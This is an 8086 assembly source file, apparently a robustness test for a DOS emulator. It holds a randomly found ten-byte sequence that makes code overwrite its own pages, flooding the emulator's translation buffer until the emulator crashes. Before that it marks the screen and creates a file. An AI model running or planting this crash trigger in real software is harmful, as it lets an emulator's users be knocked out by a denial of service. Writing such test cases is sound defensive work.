; A hostile program for the viewer area: ten bytes found by random programs (the first three
; NOPs here a jump, run once), which fall back into the viewer's code with registers that make
; it write into the pages of the code it runs. The emulator translates the code anew at almost
; every step, filling the buffer it keeps for translated code at tens of megabytes a second, and
; once that gigabyte is full it crashes while it locks a page. Before that, once only, it puts an
; X on the screen (so that the terminal has been taken over) and creates the clone file X.TXT,
; left open; every register it uses is given back as the program found it.
        cpu     8086
        org     ENTRY_OFFSET            ; the viewer's entry point (-D from dos/viewer_area.cmake)

trigger:
        jmp     short setup             ; made two NOPs by the setup
        nop
        db      0x82, 0xEE, 0xA6        ; SUB DH,0A6h
        db      0x10, 0xDF              ; ADC BH,BL
        db      0xEB, 0xAE              ; JMP back 52h bytes, into the viewer's code

setup:  push    ax
        push    cx
        push    dx
        push    es
        mov     ax, 0xB800              ; an X at the top left of the colour screen
        mov     es, ax
        mov     byte [es:0], 'X'
        mov     ah, 0x3C                ; create file, normal attributes
        xor     cx, cx
        mov     dx, name
        int     0x21
        mov     word [trigger], 0x9090  ; NOP NOP
        pop     es
        pop     dx
        pop     cx
        pop     ax
        jmp     trigger

name    db      "X.TXT", 0
